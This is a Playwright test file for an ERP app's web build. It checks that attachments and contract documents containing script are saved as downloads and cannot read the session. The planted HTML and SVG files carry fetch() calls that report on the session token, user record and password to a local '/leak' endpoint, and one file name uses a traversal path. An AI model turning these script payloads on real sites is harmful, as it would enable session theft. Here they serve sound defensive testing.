import { readFileSync } from 'node:fs';
import type { Download, Page } from 'playwright-core';

import { DEMO_CREDENTIALS } from '../erp-simulator/seed';
import { browserForFile, CONTROL_URL, simulatorForFile } from './support/browser';
import { signInToHome } from './support/sign_in';

// Files the ERP serves that carry script (a request's attachment, a contract's document): on the
// web build none may run in the app's origin, where it could read the session.

const control = simulatorForFile();
const browserApp = browserForFile();
const REST = `${CONTROL_URL.replace(/:\d+$/, ':45715')}/external/mobile/ondara/`;

/**
 * What a planted file's script does when it runs: it calls out, telling what of the session it
 * could read (only whether it could, so that no failure prints the session itself).
 */
function stealing(from: string): string {
  const read = (key: string) => `(sessionStorage.getItem('${key}') ? 'read' : 'none')`;
  return (
    `fetch('${REST}leak?from=${from}&token=' + ${read('StorageName.token')} + '&user=' + ${read('StorageName.user')} + ` +
    `'&password=' + (/"password":"[^"]/.test(String(sessionStorage.getItem('StorageName.user'))) ? 'read' : 'none') + ` +
    `'&opener=' + (window.opener ? 'yes' : 'no'), { mode: 'no-cors' });`
  );
}

/** A text as an XML attribute value. */
const attribute = (text: string) => text.replace(/&/g, '&amp;').replace(/"/g, '&quot;').replace(/</g, '&lt;');

const PLANTED = {
  html: (from: string) => `<!DOCTYPE html><html><body><h1>Fatura</h1><script>${stealing(from)}</script></body></html>`,
  svg: (from: string) =>
    `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10" onload="${attribute(stealing(from))}">` +
    `<script><![CDATA[${stealing(`${from}-script`)}]]></script><rect width="10" height="10"/></svg>`,
};

/** The next download of `path` answers the planted file under `name`. */
async function plant(path: string, name: string, kind: keyof typeof PLANTED, from: string): Promise<string> {
  const body = PLANTED[kind](from);
  await control.script({
    method: 'GET',
    path: `/external/mobile/ondara/${path}`,
    headers: {
      'Content-Type': kind === 'html' ? 'text/html; charset=utf-8' : 'image/svg+xml',
      'Content-Disposition': `attachment; filename="${name}"`,
    },
    body,
  });
  return body;
}

async function leaks(): Promise<string[]> {
  return (await control.log()).filter((entry) => entry.path.endsWith('/leak')).map((entry) => entry.rawQuery);
}

/** Taps a download and answers the file the browser saved, or null when none came. */
async function downloaded(page: Page, testId: string): Promise<Download | null> {
  const saved = page.waitForEvent('download', { timeout: 10000 }).catch(() => null);
  await page.getByTestId(testId).click();
  return saved;
}

/** A saved file's name and content. */
async function savedFile(download: Download | null): Promise<[string, string] | null> {
  if (!download) return null;
  return [download.suggestedFilename(), readFileSync(await download.path()).toString('utf8')];
}

/** Nothing of the session was read: no page besides the app's opened, no planted script ran. */
async function expectSessionUnread(page: Page): Promise<void> {
  // Long enough for a page or a script that was started to have run and called out.
  await page.waitForTimeout(1500);
  expect(await leaks()).toEqual([]);
  expect(page.context().pages()).toHaveLength(1);
}

describe('files the ERP serves with script in them', () => {
  it('saves a scripted .html and .svg attachment of a request as downloads, and nothing reads the session', async () => {
    const { page, errors } = await browserApp.open();
    await signInToHome(page);
    const html = await plant('assignmentuploads/getuploadfile/32', 'roteiro<1>.html', 'html', 'attachment-html');
    const svg = await plant('assignmentuploads/getuploadfile/34', '../desenho.svg', 'svg', 'attachment-svg');
    await page.getByTestId('quick-access-solicitations').click();
    await page.getByTestId('opened-list').waitFor();
    await page.getByTestId('solicitation-card-3101').click();
    await page.getByTestId('attachment-32').waitFor();

    const first = await downloaded(page, 'attachment-download-32');
    const second = await downloaded(page, 'attachment-download-34');
    await expectSessionUnread(page);
    expect(await savedFile(first)).toEqual(['roteiro_1_.html', html]);
    expect(await savedFile(second)).toEqual(['desenho.svg', svg]);
    await page.getByTestId('snackbar').getByText('desenho.svg', { exact: false }).waitFor();
    expect(errors).toEqual([]);
  });

  it('saves a scripted .html and .svg document of a contract as downloads, and nothing reads the session', async () => {
    const { page, errors } = await browserApp.open();
    await signInToHome(page);
    const html = await plant('getcontractdownloadfile/602', 'aditivo.html', 'html', 'document-html');
    const svg = await plant('getcontractdownloadfile/601', 'assinatura.svg', 'svg', 'document-svg');
    await page.getByTestId('app-bar-menu').click();
    await page.getByTestId('menu-profile').click();
    await page.getByTestId('profile-documents').click();
    await page.getByTestId('my-documents-page').waitFor();
    await page.getByTestId('documents-contract-2-header').click();

    const first = await downloaded(page, 'document-download-602');
    const second = await downloaded(page, 'document-download-601');
    await expectSessionUnread(page);
    expect(await savedFile(first)).toEqual(['aditivo.html', html]);
    expect(await savedFile(second)).toEqual(['assinatura.svg', svg]);
    expect(errors).toEqual([]);
  });

  it('shows a picture in a tab of its own that holds nothing of the app’s window or session', async () => {
    const { page } = await browserApp.open();
    await signInToHome(page);
    await page.getByTestId('quick-access-solicitations').click();
    await page.getByTestId('opened-list').waitFor();
    await page.getByTestId('solicitation-card-3101').click();
    await page.getByTestId('attachment-31').waitFor();
    const [tab] = await Promise.all([
      page.context().waitForEvent('page'),
      page.getByTestId('attachment-download-31').click(),
    ]);
    await tab.waitForLoadState();
    expect(tab.url()).toMatch(/^blob:/);
    await expect(tab.evaluate(() => [window.opener === null, window.sessionStorage.length])).resolves.toEqual([
      true,
      0,
    ]);
  });

  it('keeps the password in memory only: no storage of the page holds it', async () => {
    const { page } = await browserApp.open();
    await signInToHome(page);
    const stored = await page.evaluate(() => JSON.stringify({ ...window.sessionStorage, ...window.localStorage }));
    expect(stored).toContain('StorageName.user');
    expect(stored).not.toContain(DEMO_CREDENTIALS.password);
  });
});
